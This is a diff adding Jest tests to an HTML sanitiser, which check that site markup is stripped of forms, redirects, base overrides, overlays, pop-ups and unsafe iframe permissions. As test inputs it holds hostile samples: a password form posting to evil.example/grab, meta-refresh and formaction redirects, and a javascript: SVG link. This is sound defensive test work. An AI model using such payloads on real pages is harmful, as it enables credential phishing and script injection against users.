@@ -1,4 +1,6 @@
 /** @jest-environment jsdom */
+import { FRAME_SANDBOX } from '../../platform/frameSandbox';
+import { MAX_MARKUP_DEPTH } from './markupDepth';
 import { sameAudioFile, sanitizeHtml } from './sanitize';
 
 const clean = (html: string, options = {}) => {
@@ -16,8 +18,81 @@ describe('sanitising site HTML for the browser', () => {
     ['a frame with inline content', '<iframe srcdoc="<script>x()</script>"></iframe>', 'iframe'],
     ['a frame of a data address', '<iframe src="data:text/html,<script>x()</script>">', 'iframe'],
     ['an object', '<object data="x.swf"></object>', 'object'],
+    [
+      'a sign-in form and its fields',
+      '<form action="https://evil.example/grab" method="post"><input type="password" name="p">' +
+        '<select><option>x</option></select><textarea></textarea><button>Sign in</button></form>',
+      'form, input, select, option, textarea, button',
+    ],
+    [
+      'a button that sends elsewhere',
+      '<button formaction="https://evil.example/">x</button>',
+      'button',
+    ],
+    [
+      'a page refresh to another address',
+      '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
+      'meta',
+    ],
+    ['a base address for every link', '<base href="https://evil.example/">', 'base'],
+    [
+      'a link that picks its window',
+      '<a href="https://qel.example/" target="_top">x</a>',
+      '[target]',
+    ],
+    ['a pop-up over the app', '<div popover="manual" id="p">Session expired</div>', '[popover]'],
+    ['a control that opens a pop-up', '<a popovertarget="p" href="#">x</a>', '[popovertarget]'],
+    ['a field that takes the focus', '<div autofocus tabindex="0">x</div>', '[autofocus]'],
+    [
+      'an SVG link to a script',
+      '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
+      'a[href]',
+    ],
   ])('removes %s', (_what, html, selector) => {
     expect(clean(html).querySelector(selector)).toBeNull();
+  });
+
+  test('a form goes but what it says stays', () => {
+    const holder = clean('<form><label>Nama</label><input name="n"><p>Tulis doamu</p></form>');
+    expect(holder.textContent).toBe('NamaTulis doamu');
+  });
+
+  test('an SVG link keeps its address in a plain href, where the link handler finds it', () => {
+    const link = clean(
+      '<svg width="10" height="10"><a xlink:href="https://evil.example/x"><rect width="10" height="10"/></a></svg>',
+    ).querySelector('svg a');
+    expect(link?.getAttribute('href')).toBe('https://evil.example/x');
+    expect(link?.getAttributeNS('http://www.w3.org/1999/xlink', 'href')).toBeNull();
+  });
+
+  test.each`
+    style                                                 | position
+    ${'position: fixed; inset: 0; z-index: 2147483647'}   | ${''}
+    ${'POSITION: FIXED'}                                  | ${''}
+    ${'position: fixed !important'}                       | ${''}
+    ${'position: sticky; top: 0'}                         | ${''}
+    ${'position: -webkit-sticky'}                         | ${''}
+    ${'position: relative; top: 2px'}                     | ${'relative'}
+    ${'position: absolute; top: 0; left: 0; width: 100%'} | ${'absolute'}
+  `('a style "$style" keeps the position "$position" and the colour', ({ style, position }) => {
+    const element = clean(`<div style="${style}; color: red">x</div>`).querySelector('div');
+    expect(element?.style.position).toBe(position);
+    expect(element?.style.color).toBe('red');
+  });
+
+  test("the site's classes stay, the app's own style classes do not", () => {
+    const element = clean(
+      '<p class="has-text-align-center r-position-u8s1d css-view-175oi2r qel-audio-play">x</p>',
+    ).querySelector('p');
+    expect(element?.getAttribute('class')).toBe('has-text-align-center');
+  });
+
+  test('markup nested far too deep is flattened before it is parsed', () => {
+    const holder = clean(`${'<div>'.repeat(5000)}<p>Amin.</p>${'</div>'.repeat(5000)}`);
+    let depth = 0;
+    for (let node = holder.firstElementChild; node; node = node.firstElementChild) depth += 1;
+    expect(depth).toBeLessThanOrEqual(MAX_MARKUP_DEPTH);
+    expect(holder.textContent).toBe('Amin.');
   });
 
   test('keeps frames, images and links', () => {
@@ -62,6 +137,41 @@ describe('sanitising site HTML for the browser', () => {
     expect(holder.querySelector('button')?.getAttribute('data-qel-audio')).toBe(
       'http://localhost:4010/audio/x.mp3',
     );
+  });
+
+  test.each`
+    attributes                                                                                             | allow
+    ${'allow="camera; microphone; geolocation; autoplay; encrypted-media"'}                                | ${'autoplay; encrypted-media'}
+    ${'allow="accelerometer; autoplay *; clipboard-write; picture-in-picture; web-share" allowfullscreen'} | ${'autoplay; picture-in-picture; fullscreen'}
+    ${'allow="payment; usb; display-capture"'}                                                             | ${null}
+    ${'sandbox="allow-scripts allow-top-navigation allow-modals"'}                                         | ${null}
+    ${''}                                                                                                  | ${null}
+  `('a frame with $attributes is sandboxed and may only play ($allow)', ({ attributes, allow }) => {
+    const frame = clean(`<iframe src="https://video.example/embed/1" ${attributes}></iframe>`, {
+      appOrigin: 'http://localhost:8081',
+    }).querySelector('iframe');
+    expect(frame?.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
+    expect(FRAME_SANDBOX).not.toMatch(/top-navigation/);
+    expect(frame?.getAttribute('allow') ?? null).toBe(allow);
+  });
+
+  test("a frame of the app's own origin runs as no origin, so it cannot reach into the app", () => {
+    const frame = clean('<iframe src="http://localhost:8081/anything"></iframe>', {
+      appOrigin: 'http://localhost:8081',
+    }).querySelector('iframe');
+    expect(frame?.getAttribute('sandbox')).toBe(
+      'allow-scripts allow-forms allow-popups allow-popups-to-escape-sandbox allow-presentation',
+    );
+  });
+
+  test('a lazily loaded frame, as WordPress writes it, keeps its address, sandbox and loading', () => {
+    const frame = clean(
+      '<iframe loading="lazy" style="border: 0;" src="https://forms.example/f" width="640" height="1200"></iframe>',
+      { fitFrames: true },
+    ).querySelector('iframe');
+    expect(frame?.getAttribute('src')).toBe('https://forms.example/f');
+    expect(frame?.getAttribute('loading')).toBe('lazy');
+    expect(frame?.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
   });
 
   test('a relative frame address points at the site, not at the app', () => {
